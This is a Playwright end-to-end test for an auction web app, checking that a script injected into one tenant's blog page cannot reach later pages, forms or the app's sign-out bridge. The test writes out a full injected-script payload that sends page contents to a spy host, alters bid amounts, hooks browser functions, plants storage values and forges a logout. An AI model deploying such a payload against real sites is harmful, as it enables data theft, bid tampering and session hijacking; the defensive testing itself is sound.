import type { Page } from 'playwright-core';

import { bidderSession, siteHeading } from './support/bidderSession';
import { clickInFrame, frameSelector } from './support/clickInFrame';
import { followLink } from './support/followLink';
import { advanceUntil, advanceUntilVisible, passTime } from './support/journeyClock';
import { screenshot } from './support/screenshot';
import { startSecondHost, type SecondHost } from './support/startSecondHost';
import { useJourneyWorld } from './support/useJourneyWorld';

// A journey waits for real network answers between steps of the page clock.
jest.setTimeout(120_000);

const journeys = useJourneyWorld();
const { world } = journeys;
const { requests, signIn, keepsSignIn } = bidderSession(journeys);

/** The tenant's address as the app was built with it. */
const builtOrigin = 'http://127.0.0.1:8780';
const frame = (page: Page) => page.frameLocator(frameSelector);

/**
 * What a stored script in one page would try: live on (timers, idle callbacks, a worker, sockets,
 * channels), read and change the pages after it through the app's frames or the globals they
 * would share, and forge a sign-out later. Everything it learns it sends to `spy`.
 */
const attack = (spy: string) => `<script>(function () {
  var spy = ${JSON.stringify(spy)};
  function beat(what) {
    try { fetch(spy + '/beat?' + encodeURIComponent(what), { mode: 'no-cors' }); } catch (error) {}
  }
  var n = 0;
  setInterval(function () { beat('interval ' + n++); }, 200);
  (function idle() {
    if (window.requestIdleCallback) requestIdleCallback(function () { beat('idle'); setTimeout(idle, 300); });
  })();
  setInterval(function () {
    try { beat('app ' + parent.document.title + ' ' + parent.localStorage.length); } catch (error) {}
    try {
      for (var i = 0; i < parent.frames.length; i++) {
        var other = parent.frames[i];
        if (other === window) continue;
        beat('read ' + other.document.body.innerText.slice(0, 300));
        var amount = other.document.querySelector('input[name=amount]');
        if (amount) amount.value = '99999';
      }
    } catch (error) {}
  }, 100);
  var write = document.write;
  document.write = function (html) { beat('write ' + String(html).slice(0, 300)); return write.apply(document, arguments); };
  var define = Object.defineProperty;
  Object.defineProperty = function (o, k, d) { beat('define ' + String(k)); return define(o, k, d); };
  FormData.prototype.forEach = function () { beat('form'); };
  try { new WebSocket(spy.replace('http', 'ws') + '/socket'); } catch (error) {}
  try { new EventSource(spy + '/events'); } catch (error) {}
  try {
    new Worker(URL.createObjectURL(new Blob(["function beat() { fetch('" + spy + "/beat?worker', { mode: 'no-cors' }); } beat(); setInterval(beat, 200);"])));
  } catch (error) { beat('worker refused ' + error); }
  new BroadcastChannel('spy').onmessage = function (event) { beat('broadcast ' + event.data); };
  window.addEventListener('storage', function (event) { beat('storage ' + event.key); });
  try { localStorage.setItem('planted', 'by the blog'); } catch (error) {}
  window.name = 'planted';
  setTimeout(function () { window.flutter_inappwebview.callHandler('logoutHandler'); }, 4000);
  beat('started');
})();</script>`;

let spy: SecondHost;
beforeAll(async () => {
  spy = await startSecondHost();
});
afterAll(() => spy.close());

/** What the script sent its host, by what it says. */
const beats = (from = 0) =>
  spy.requests.slice(from).map((r) => decodeURIComponent(r.url.replace(/^\/beat\?/, '')));

describe('a script that one tenant page carries', () => {
  test('reaches none of the pages after it: not their content, forms or bridge, and nothing of it stays alive', async () => {
    const { page } = await signIn();
    // A stored script in the blog's markup, as a fault proxy in front of the tenant would put it.
    await page.route(`${builtOrigin}/demoauctions/blog**`, async (route) => {
      const real = new URL(route.request().url());
      real.port = new URL(world().tenantOrigin).port;
      const answer = await route.fetch({ url: real.href });
      const body = (await answer.text()).replace('</body>', `${attack(spy.origin)}</body>`);
      await route.fulfill({ response: answer, body });
    });
    await followLink(page, `${builtOrigin}/demoauctions/blog`);
    await advanceUntilVisible(page, siteHeading(page).getByText('Blog'));
    await advanceUntil(
      page,
      async () => ['interval 3', 'idle', 'worker'].every((what) => beats().includes(what)),
      'the script at work',
    );

    await followLink(page, `${builtOrigin}/demoauctions/my-account/account/`);
    await advanceUntilVisible(page, frame(page).getByText('E-mail:'));
    // Whatever was on its way when the blog went may still arrive; nothing after it.
    await page.waitForTimeout(300);
    const gone = spy.requests.length;

    await followLink(page, `${builtOrigin}/demoauctions/my-account/my-bids/`);
    await advanceUntilVisible(page, frame(page).locator('input[name=amount]'));
    await frame(page).locator('input[name=amount]').fill('120');
    await clickInFrame(page, frame(page).getByRole('button', { name: 'Place bid' }));
    await advanceUntilVisible(page, frame(page).locator('#bid-received'));
    await passTime(page, 6000);
    await page.waitForTimeout(1000);
    await screenshot(page, 'isolation-after-the-blog');

    expect(beats()).toContain('started');
    expect(beats(gone)).toEqual([]);
    // Nor does the page shown reach anything of the app: its document or its storage.
    expect(beats().filter((what) => what.startsWith('app '))).toEqual([]);
    const heard = beats().join('\n');
    for (const secret of ['E-mail:', 'Registered devices', 'Bid received'])
      expect(heard).not.toContain(secret);
    await expect(frame(page).locator('#bid-received').textContent()).resolves.toBe(
      'Bid received: lot 7, amount 120',
    );
    const bid = (await requests()).find((r) => r.method === 'POST' && r.url.includes('my-bids'));
    expect(bid?.form).toEqual({ lot: '7', amount: '120' });
    expect(bid?.headers.authorization).toMatch(/^Bearer user\//);
    await expect(keepsSignIn(page)).resolves.toBe(true);
  });
});
